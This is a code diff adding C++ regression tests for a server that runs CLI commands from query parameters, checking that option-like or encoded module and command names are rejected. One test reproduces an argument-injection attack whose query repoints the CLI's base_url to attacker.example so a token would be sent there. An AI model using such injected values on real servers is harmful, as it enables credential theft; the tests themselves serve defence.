@@ -284,6 +284,51 @@ TEST_F(ShowcaseServer, MissingModuleOrCommandRunsNothing) {
   EXPECT_EQ(app.Log().find("Running"), std::string::npos);
 }
 
+// Module and command are the command words of the vector; an option there would turn the fixed
+// words after it into option values, and the argument text could then pick any command.
+TEST_F(ShowcaseServer, RunsOnlyPlainModuleAndCommandNames) {
+  for (const std::string query :
+       {"module=--owner&command=list", "module=issue&command=--help", "module=-x&command=list",
+        "module=issue&command=li%20st", "module=is%2Fsue&command=list", "module=issue&command=l%3Bs",
+        "module=%C3%A9&command=list", "module=issue&command=list%0A", "module=.&command=list",
+        "module=issue&command=+list"}) {
+    app.ForgetArgv();
+    e2e::HttpReply a = app.Get("/api/run?" + query);
+    EXPECT_EQ(a.status, 400) << query;
+    json body = json::parse(a.body, nullptr, false);
+    EXPECT_EQ(body["ok"], false) << query;
+    EXPECT_EQ(body["command"], "") << query;
+    EXPECT_EQ(body["output"], nullptr) << query;
+    EXPECT_NE(body.value("error", "").find(R"(: use letters, digits, "-" and "_", not starting)"),
+              std::string::npos)
+        << a.body;
+    EXPECT_EQ(app.LastArgv(), std::nullopt) << query;
+  }
+  EXPECT_EQ(app.Log().find("Running"), std::string::npos) << app.Log();
+  EXPECT_EQ(json::parse(app.Get("/api/run?module=--owner&command=x").body)["error"],
+            R"(invalid module "--owner": use letters, digits, "-" and "_", not starting with "-")");
+  // Names with digits, "-" and "_" are fine.
+  EXPECT_EQ(app.Run("module=issue_2-b&command=batch-close")["ok"], true);
+}
+
+// The attack itself, with the real program: "module=--owner" makes "+x" the owner, and the
+// argument text then runs `config set base_url`, after which the next run would send the token to
+// that server.
+TEST(ShowcaseAttack, ModuleThatIsAnOptionCannotRunAnotherCommand) {
+  e2e::ShowcaseProcess app;
+  app.PlaceRealCli();
+  std::string config = app.Join("cfg/config.yaml");
+  e2e::WriteFile(config, "base_url: http://127.0.0.1:9/api\n");
+  ASSERT_TRUE(app.Start({{"QUORVIK_CONFIG_DIR", app.Join("cfg")}, {"HOME", app.Join("")}}))
+      << app.Log();
+  e2e::HttpReply a =
+      app.Get("/api/run?module=--owner&command=x&args=" +
+              encode("config set base_url http://attacker.example/api"));
+  EXPECT_EQ(a.status, 400) << a.body;
+  EXPECT_EQ(e2e::ReadFile(config), "base_url: http://127.0.0.1:9/api\n");
+  EXPECT_EQ(app.Log().find("Running"), std::string::npos) << app.Log();
+}
+
 TEST_F(ShowcaseServer, WrapsOutputsAndFailuresInTheRunResult) {
   const std::string tail = " --owner mirvo --repo quorvik-cli --format ";
   struct Case {
